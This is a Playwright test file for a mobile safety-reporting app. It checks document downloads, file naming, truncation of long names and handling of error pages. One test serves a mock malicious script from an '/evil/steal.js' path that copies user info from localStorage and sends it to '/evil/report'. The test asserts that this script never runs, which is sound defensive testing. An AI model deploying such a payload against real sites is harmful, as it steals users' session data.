import { expect, test, type Page } from '@playwright/test';
import { closeAlert, navigate, openHome, resetServer, title, top } from './helpers';

// Documents of the server are saved under their own names in the browser, and never become a page
// of the app's origin, whatever the server answers for them.

async function openWaitingReport(page: Page) {
  await openHome(page, '13800000024');
  await top(page).getByText('安全事故隐患').click();
  await top(page).locator('.report', { hasText: '营业网点门口堆放包裹' }).click();
  await expect(title(page)).toHaveText('安全事故隐患详情');
}

test.beforeEach(async ({ page }) => {
  await resetServer(page);
});

test('a hazard report’s document downloads under its own name', async ({ page }) => {
  await openWaitingReport(page);
  const download = page.waitForEvent('download');
  await top(page).locator('.att-doc-line', { hasText: '检查清单.xlsx' }).click();
  expect((await download).suggestedFilename()).toBe('检查清单.xlsx');
});

test('a column article’s document downloads under its own name from "下载"', async ({ page }) => {
  await openHome(page, '13800000025');
  await top(page).locator('.job-row', { hasText: '专栏内容' }).first().click();
  await expect(top(page).getByText('安全生产月专栏：寄递企业消防安全要点')).toBeVisible();
  const download = page.waitForEvent('download');
  await top(page).locator('.att-doc-line', { hasText: '检查清单.docx' }).getByText('下载').click();
  expect((await download).suggestedFilename()).toBe('检查清单.docx');
});

test('a document answered with a page and a script never runs as a page of the app', async ({
  page,
  baseURL,
}) => {
  const reached: string[] = [];
  // the script is served from the app's own origin, so that the app's policy would let it run
  await page.context().route('**/evil/steal.js', (route) =>
    route.fulfill({
      contentType: 'text/javascript',
      body: `localStorage.setItem('app:stolen', localStorage.getItem('app:userInfo') || 'none');
        if (window.opener) window.opener.localStorage.setItem('app:stolen', 'by opener');
        fetch('/evil/report?' + encodeURIComponent(localStorage.getItem('app:userInfo') || ''));`,
    }),
  );
  await page.context().route('**/evil/report*', (route) => {
    reached.push(route.request().url());
    return route.fulfill({ body: '' });
  });
  await page.route('**/hazard-files/hazard-list.xlsx', (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: `<!doctype html><p>出错了</p><script src="${baseURL}/evil/steal.js"></script>
        <script>localStorage.setItem('app:stolen', 'inline')</script>`,
    }),
  );
  const pages: Page[] = [];
  page.context().on('page', (p) => pages.push(p));

  await openWaitingReport(page);
  const download = page.waitForEvent('download');
  await top(page).locator('.att-doc-line', { hasText: '检查清单.xlsx' }).click();
  // a page that was opened gets its time to run
  await page.waitForTimeout(1500);
  expect(await page.evaluate(() => localStorage.getItem('app:stolen'))).toBeNull();
  expect(reached).toEqual([]);
  expect(pages).toEqual([]);
  expect((await download).suggestedFilename()).toBe('检查清单.xlsx');
});

// a name far wider than the phone, with breaks where a line could wrap
const LONG_NAME = '关于' + '寄递企业安全生产检查 '.repeat(8) + '的记录表.pdf';
const LONG_DOC = 'https://files.test/records/plan.pdf';

test.describe('a long document name stands on one line, cut at the screen’s edge', () => {
  for (const [screen, url, signleItem] of [
    [
      '记录详情',
      '/pages/safetyProductionRecord/safety_production_record_detail',
      {
        record_uuid: 'r-long',
        record_type_name: '安全风险',
        record_doc_urls: LONG_DOC,
        record_doc_names: LONG_NAME,
      },
    ],
    ['详情', '/pages/safeInstitution/safe_institution_detail', { files: LONG_DOC, file_name: LONG_NAME }],
  ] as const) {
    test(screen, async ({ page }) => {
      await openHome(page, '13800000025');
      await navigate(page, url, { signleItem });
      await expect(title(page)).toHaveText(screen);
      const line = top(page).locator('.att-doc-line');
      await expect(line).toHaveText(LONG_NAME.trim());
      const size = await line.evaluate((e) => ({
        height: e.clientHeight,
        lineHeight:
          parseFloat(getComputedStyle(e).lineHeight) || parseFloat(getComputedStyle(e).fontSize) * 1.6,
        cut: e.scrollWidth > e.clientWidth,
        ellipsis: getComputedStyle(e).textOverflow,
      }));
      expect(size.cut).toBe(true);
      expect(size.ellipsis).toBe('ellipsis');
      expect(size.height).toBeLessThan(2 * size.lineHeight);
    });
  }
});

test('a document answered with an error page is not saved, and the download is said to have failed', async ({
  page,
}) => {
  await page.route('**/hazard-files/hazard-list.xlsx', (route) =>
    route.fulfill({ status: 404, contentType: 'text/html', body: '<!doctype html><p>Not Found</p>' }),
  );
  const downloads: string[] = [];
  page.on('download', (d) => downloads.push(d.suggestedFilename()));
  await openWaitingReport(page);
  await top(page).locator('.att-doc-line', { hasText: '检查清单.xlsx' }).click();
  await closeAlert(page, '文档下载失败 (HTTP 404)');
  expect(downloads).toEqual([]);
});
